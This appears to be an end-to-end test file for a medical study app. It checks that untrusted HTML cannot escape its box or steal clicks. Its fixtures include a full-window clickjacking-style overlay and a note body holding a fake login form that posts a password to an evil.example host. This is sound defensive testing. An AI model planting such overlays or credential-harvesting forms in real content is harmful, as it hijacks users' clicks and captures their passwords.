// Outside markup stays in its own box, in the real window over the real host: a full-window
// fixed element inside a question's stem, a choice and the explanation, a library article, a
// stored note and an AI note never becomes the element at the window's centre and never takes
// the clicks of the app's own buttons; the highlight toolbar opened over such content draws whole.

import fs from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { catalogId } from '../../desktop/store/paths.js';
import { writeArticleLibrary } from '../fixtures/fixed-libraries.js';
import { type GeminiStub, jsonReply, startGeminiStub } from '../fixtures/gemini-stub.js';
import { makeTempDir, type QbankFixture, removeTempDirs, writeInstalledPackage } from '../fixtures/qbank.js';
import { APP_ORIGIN as APP, type RunningHost, startHost } from './harness.js';
import { seedLocalAccount } from './local-account.js';
import { pollWindow } from './window-expect.js';
import { openRunnerOnBank, pointAiAtStub, selectInSection, setStoredTheme } from './window-helpers.js';

/**
 * Resolves against the working directory of the test process, so the pictures land under the
 * folder the run starts in.
 */
const SCREENS = path.resolve('test-results', 'screens');
const UID = 'e2e-contained-0001';
const RELATIVE = 'UWorld/Contained Bank.zip';
/**
 * The runner opens the bank by this id, so it has to come from the same relative path that
 * beforeAll installs the package under.
 */
const PACKAGE = catalogId('UWorld', RELATIVE);
const KEY = 'AIzaContainedKey-e2e-001';

/**
 * The z-index is the largest signed 32-bit integer, so no ordinary stacking order of the app could
 * lie above a cover that got loose. The half-transparent background leaves what is beneath it
 * readable in the screenshots.
 */
const COVER = 'position:fixed;inset:0;z-index:2147483647;background:rgba(200,30,30,0.55);color:#fff';
/** A hostile block that would cover the whole window if its style reached the page. */
const overlay = (name: string) => `<div data-overlay="${name}" style="${COVER}">${name} cover</div>`;
/** The same as inline markup, for answer choices, which keep no blocks. */
const inlineOverlay = (name: string) => `<span data-overlay="${name}" style="${COVER}">${name} cover</span>`;

/**
 * One question carries all three runner covers. The stem and choice covers are expected at once,
 * the explanation's only after Submit. Only choice A holds a cover, so the test can answer with B.
 */
const bank: QbankFixture = {
  subjects: [{ id: 1, name: 'Medicine' }],
  systems: [{ id: 2, name: 'Cardiovascular' }],
  questions: [
    {
      id: 1,
      subId: '1',
      sysId: '2',
      title: 'Palpitations',
      question: `<p>A 30-year-old woman has had palpitations for two days.</p>${overlay('stem')}`,
      explanation: `<p>An irregularly irregular rhythm without P waves is atrial fibrillation.</p>${overlay('explanation')}`,
      corrAns: '1',
      mediaName: null,
      pplTaken: 100,
      corrTaken: 60,
      answers: [1, 2, 3, 4].map((a) => ({
        answerId: a,
        answerText: a === 1 ? `Atrial fibrillation ${inlineOverlay('choice')}` : `Rhythm ${a}`,
        correctPercentage: [55, 25, 15, 5][a - 1],
      })),
    },
  ],
  refs: [],
};

/**
 * The library test waits for and selects words from this paragraph, so its wording and the strings
 * in that test must change together.
 */
const ARTICLE = `<h2>Overview</h2>
<p>Atrial fibrillation is the most common sustained arrhythmia of adults.</p>
${overlay('article')}`;

const NOTE_ID = 'note-contained-0001';
/**
 * Besides the cover, this body brings a form with an action, an input and a button. The
 * stored-note test expects the text and the cover to survive while no form or action attribute
 * reaches the editor.
 */
const NOTE = `<p>My palpitations summary.</p>${overlay('note')}<form action="https://evil.example/login"><input name="pw"><button>Sign in</button></form>`;

/**
 * One host, page and stub serve all the tests, which depend on their order: the AI note test
 * begins in the runner just as the first test leaves it, with the question submitted.
 */
let host: RunningHost;
let page: Page;
let stub: GeminiStub;

async function shot(name: string) {
  await page.screenshot({ path: path.join(SCREENS, `contained-${name}.png`) });
}

/** What is at the window's centre: "app", or the name of the outside cover found there. */
function atCentre(): Promise<string> {
  // The hit test returns the topmost element at the point, for example (640, 430) in a 1280 by 860
  // window. A cover fixed to the whole window would contain that point wherever its markup sits in
  // the page.
  return page.evaluate(() => {
    const element = document.elementFromPoint(window.innerWidth / 2, window.innerHeight / 2);
    if (!element) return 'nothing';
    const cover = element.closest<HTMLElement>('[data-overlay]');
    // A name instead of a boolean makes a failed poll say which content got loose, for example
    // "the stem cover".
    return cover ? `the ${cover.dataset.overlay} cover` : 'app';
  });
}

/** The names of covers whose painted box reaches past the element that holds them. */
function coversPastTheirBox(): Promise<string[]> {
  // Compares layout boxes, which clipping by an ancestor does not shrink. A cover that is merely
  // cut off by its holder but still laid out at window size is therefore reported too.
  return page.evaluate(() =>
    Array.from(document.querySelectorAll<HTMLElement>('[data-overlay]'))
      .filter((cover) => {
        const own = cover.getBoundingClientRect();
        const holder = cover.parentElement?.getBoundingClientRect();
        // With no parent element there is no box to compare with, so the cover counts as outside.
        if (!holder) return true;
        // One pixel of slack absorbs fractional layout: with a holder ending at 900, a cover
        // ending at 900.6 passes and one ending at 901.5 is reported.
        return (
          own.left < holder.left - 1 ||
          own.top < holder.top - 1 ||
          own.right > holder.right + 1 ||
          own.bottom > holder.bottom + 1
        );
      })
      .map((cover) => cover.dataset.overlay ?? ''),
  );
}

async function expectContained(covers: string[]) {
  // This has to come first. Before the content is drawn, the two checks below would pass on a page
  // with no covers at all. The comparison covers count and document order, so a dropped or
  // repeated cover fails as well.
  await pollWindow(() =>
    page.locator('[data-overlay]').evaluateAll((all) => all.map((c) => (c as HTMLElement).dataset.overlay)),
  ).toEqual(covers);
  await pollWindow(atCentre).toBe('app');
  await pollWindow(coversPastTheirBox).toEqual([]);
}

async function openRunner(): Promise<void> {
  await openRunnerOnBank(page, { packageId: PACKAGE, questionIds: ['1'], title: 'Contained block' });
  // The bank has a single question, hence 1/1. Waiting for it keeps callers from examining a
  // runner that is still loading.
  await page.getByRole('button', { name: '1/1', exact: true }).waitFor({ timeout: 20000 });
}

/** Opens a page of the app; leaving the runner mid-block would otherwise offer to resume it. */
async function visit(where: string) {
  // Session storage belongs to the tab and origin and survives the navigation, so the flag must be
  // set while the old page is still open, for the new one to find it at startup.
  await page.evaluate(() => sessionStorage.setItem('zorva_resume_prompt_dismissed', 'true'));
  // Returns once the HTML is parsed, which can be before the app has drawn anything, so each
  // caller waits for an element of its own.
  await page.goto(`${APP}${where}`, { waitUntil: 'domcontentloaded' });
}

/** A note as an older device or an imported file leaves it: a plain body, no encryption. */
function storeNote(note: { id: string; userId: string; title: string; content: string }) {
  // Playwright sends this function to the page as source text, so it may use only its argument and
  // browser globals, not constants of this module.
  return new Promise<void>((resolve, reject) => {
    // Without a version number the database opens at its current version. The app must already
    // have created it with its notes store, or the transaction below has nothing to open.
    const open = indexedDB.open('ZorvaDatabase');
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const now = new Date().toISOString();
      const write = open.result.transaction('notes', 'readwrite');
      write
        .objectStore('notes')
        .put({ ...note, tags: ['imported'], contextType: 'general', createdAt: now, updatedAt: now });
      // Resolving on the transaction's completion, not on the put, means the row is committed
      // before the caller navigates. Closing the connection keeps it from blocking a later version
      // change of the database.
      write.oncomplete = () => {
        open.result.close();
        resolve();
      };
      write.onerror = () => reject(write.error);
    };
  });
}

/** Points near the toolbar's four edges and centre that do not hit the toolbar itself. */
function toolbarGaps(): Promise<string[]> {
  return page.evaluate(() => {
    const toolbar = document.querySelector('[role="toolbar"][aria-label="Highlight actions"]');
    // A non-empty answer keeps the poll for an empty list waiting until the toolbar exists.
    if (!toolbar) return ['no toolbar'];
    const box = toolbar.getBoundingClientRect();
    const middleX = box.left + box.width / 2;
    const middleY = box.top + box.height / 2;
    // clear of the rounded corners
    const inset = box.height / 2;
    // For a toolbar 300 wide and 40 high at left 100, top 50, the points are (250, 52), (250, 88),
    // (120, 70), (380, 70) and (250, 70).
    const points: Array<[string, number, number]> = [
      ['top edge', middleX, box.top + 2],
      ['bottom edge', middleX, box.bottom - 2],
      ['left edge', box.left + inset, middleY],
      ['right edge', box.right - inset, middleY],
      ['centre', middleX, middleY],
    ];
    // Buttons inside the toolbar count as the toolbar. A point outside the window hits null, which
    // contains answers with false, so a toolbar cut off by the window edge is reported as a gap.
    return points.filter(([, x, y]) => !toolbar.contains(document.elementFromPoint(x, y))).map(([name]) => name);
  });
}

beforeAll(async () => {
  fs.mkdirSync(SCREENS, { recursive: true });
  stub = await startGeminiStub();
  // The cover travels inside a key point of the model's answer. The title is what the notes list
  // is searched for later.
  stub.answer = () =>
    jsonReply({
      title: 'Atrial fibrillation pearls',
      keyPoints: [`Rate or rhythm control. ${overlay('ai-note')}`],
      buzzwords: ['irregularly irregular'],
      differentiators: [],
    });
  // The installed package and the article library are written before the host starts, since it
  // receives both folders as start options.
  const userDataDir = makeTempDir('zorva-e2e-contained-');
  writeInstalledPackage(userDataDir, RELATIVE, { 'questions.db': bank });
  const libraries = makeTempDir('zorva-e2e-contained-libraries-');
  writeArticleLibrary(path.join(libraries, 'amboss-library', 'amboss-2025.db'), {
    docs: [{ id: 10, title: 'Atrial fibrillation', path: 'base/af.html', doc: ARTICLE }],
    toc: [
      { id: 1, name: 'Cardiology' },
      { id: 2, name: 'Atrial fibrillation', parentId: 1, docId: 10 },
    ],
  });
  host = await startHost({
    userDataDir,
    env: { ZORVA_LIBRARIES_ROOT: libraries, ZORVA_ENABLE_DEVELOPER_CONTENT: 'true' },
  });
  page = host.page;
  // Chromium can hold back a page's requests to local addresses behind this permission, and the AI
  // stub is started by this test run itself.
  await host.context.grantPermissions(['local-network-access'], { origin: APP });
  await page.setViewportSize({ width: 1280, height: 860 });
  await page.evaluate(seedLocalAccount, { uid: UID, email: 'cy@zorva.test', name: 'Cy Box', username: 'cybox' });
  await host.call('vault.set', 'gemini_api_key', KEY);
  // The page's settings carry only a marker for the key; the key itself went to the host's vault
  // in the call above.
  await page.evaluate(() =>
    localStorage.setItem('zorva.ai.settings', JSON.stringify({ enabled: true, apiKey: 'vault:configured' })),
  );
  await pointAiAtStub(page, stub.baseUrl);
  // Loads the app again now that account, settings and stub address are in place, so that it
  // starts with them.
  await visit('/');
  await page.getByRole('button', { name: 'Toggle navigation' }).waitFor({ timeout: 20000 });
}, 120000);

afterAll(async () => {
  // The optional calls let cleanup run when beforeAll failed halfway. The folders go last, after
  // the host that uses them has stopped.
  await host?.stop();
  await stub?.stop();
  removeTempDirs();
});

describe('outside markup in the host window', () => {
  it('keeps the covers of a stem, a choice and an explanation in their boxes', async () => {
    await openRunner();
    await expectContained(['stem', 'choice']);
    await shot('runner-light');
    // the app's own buttons take their clicks (a covered button would refuse the click)
    await page.locator('.qs-choice-main', { hasText: /^B\./ }).click();
    await page.getByRole('button', { name: 'Submit' }).click();
    await page.getByText('An irregularly irregular rhythm').waitFor({ timeout: 20000 });
    // The same check as before Submit, now with a third name, since the explanation has joined the
    // page after the choices.
    await expectContained(['stem', 'choice', 'explanation']);
    await page.getByRole('button', { name: 'Settings' }).click();
    // Playwright refuses to click a locator with several matches; last() settles on one button
    // should the dialog have more than one of that name.
    await page.getByRole('dialog', { name: 'Settings' }).getByRole('button', { name: 'Close settings' }).last().click();
    await expect(page.getByRole('dialog', { name: 'Settings' })).toHaveCount(0);

    // the toolbar of a selection in the stem draws above its cover and past the stem's box
    await selectInSection(page, 'palpitations for two days');
    await page.getByRole('toolbar', { name: 'Highlight actions' }).waitFor();
    await pollWindow(toolbarGaps).toEqual([]);
    await shot('runner-toolbar-light');
    // Closing the toolbar leaves the runner clear for the next test, which clicks there without
    // reloading.
    await page.getByRole('toolbar', { name: 'Highlight actions' }).getByRole('button', { name: 'Close' }).click();
    await expect(page.getByRole('toolbar', { name: 'Highlight actions' })).toHaveCount(0);
  });

  it('writes an AI note whose cover stays inside the note', async () => {
    await page.getByRole('button', { name: /AI High-Yield Note/ }).click();
    await page.getByRole('button', { name: /AI Note Saved/ }).waitFor({ timeout: 20000 });
    // Shows that the note came by way of the stub.
    expect(stub.requests.length).toBeGreaterThan(0);
    await visit('/notes');
    await page
      .getByRole('complementary', { name: 'Notes' })
      .getByRole('button', { name: /Atrial fibrillation pearls/ })
      .click({ timeout: 20000 });
    await page.getByRole('textbox', { name: 'Note content' }).getByText('Rate or rhythm control.').waitFor();
    // No list of covers is demanded here, unlike in expectContained: the checks hold whether the
    // note keeps the cover's markup or drops it.
    await pollWindow(atCentre).toBe('app');
    await pollWindow(coversPastTheirBox).toEqual([]);
    await page.getByRole('button', { name: 'New note' }).click();
    // The changed title proves that the click on New note took effect beside the open AI note.
    await expect(page.getByRole('textbox', { name: 'Note title' })).not.toHaveValue('Atrial fibrillation pearls');
  });

  it('keeps the cover of a stored note inside the editor and its form dead', async () => {
    // The user id matches the seeded account. The visit afterwards reloads the app, so the notes
    // page reads the row from the database afresh.
    await page.evaluate(storeNote, { id: NOTE_ID, userId: UID, title: 'Imported palpitations', content: NOTE });
    await visit('/notes');
    await page
      .getByRole('complementary', { name: 'Notes' })
      .getByRole('button', { name: /Imported palpitations/ })
      .click({ timeout: 20000 });
    const editor = page.getByRole('textbox', { name: 'Note content' });
    await editor.getByText('My palpitations summary.').waitFor();
    await expectContained(['note']);
    await expect(editor.locator('form, [action], [formaction]')).toHaveCount(0);
    await shot('note-light');
    await setStoredTheme(page, 'dark');
    await shot('note-dark');
    // Back to light, because later screenshots are named for that theme.
    await setStoredTheme(page, 'light');
    // the page's own controls beside the note still answer
    await page.getByRole('searchbox', { name: 'Search notes' }).fill('Imported');
    // Only the imported note may remain listed, so the search field really received the text.
    await expect(page.getByRole('complementary', { name: 'Notes' }).getByRole('button')).toHaveCount(1);
    await page.getByRole('searchbox', { name: 'Search notes' }).fill('');
  });

  it('keeps the cover of a library article in its section, under the highlight toolbar', async () => {
    // a taller window, so that its centre lies below the short article
    await page.setViewportSize({ width: 1280, height: 1000 });
    await visit('/library/source/lib-amboss');
    const sidebar = page.getByRole('complementary', { name: 'Medical Library Index' });
    await sidebar.getByRole('button', { name: 'expand Cardiology' }).click({ timeout: 20000 });
    await sidebar.getByRole('button', { name: 'Atrial fibrillation', exact: true }).click();
    await page.getByText('the most common sustained arrhythmia').waitFor({ timeout: 20000 });
    // In this window of 1280 by 1000 the centre check samples (640, 500).
    await expectContained(['article']);
    await shot('library-light');
    await setStoredTheme(page, 'dark');
    await shot('library-dark');
    await setStoredTheme(page, 'light');

    await selectInSection(page, 'most common sustained arrhythmia');
    await page.getByRole('toolbar', { name: 'Highlight actions' }).waitFor();
    await pollWindow(toolbarGaps).toEqual([]);
    await shot('library-toolbar-light');
    await page.getByRole('toolbar', { name: 'Highlight actions' }).getByRole('button', { name: 'Close' }).click();
    await expect(page.getByRole('toolbar', { name: 'Highlight actions' })).toHaveCount(0);
    // Collapsing the branch must remove the article's entry, which shows that the sidebar still
    // takes clicks with the article open.
    await sidebar.getByRole('button', { name: 'collapse Cardiology' }).click();
    await expect(sidebar.getByRole('button', { name: 'Atrial fibrillation', exact: true })).toHaveCount(0);
  });
});
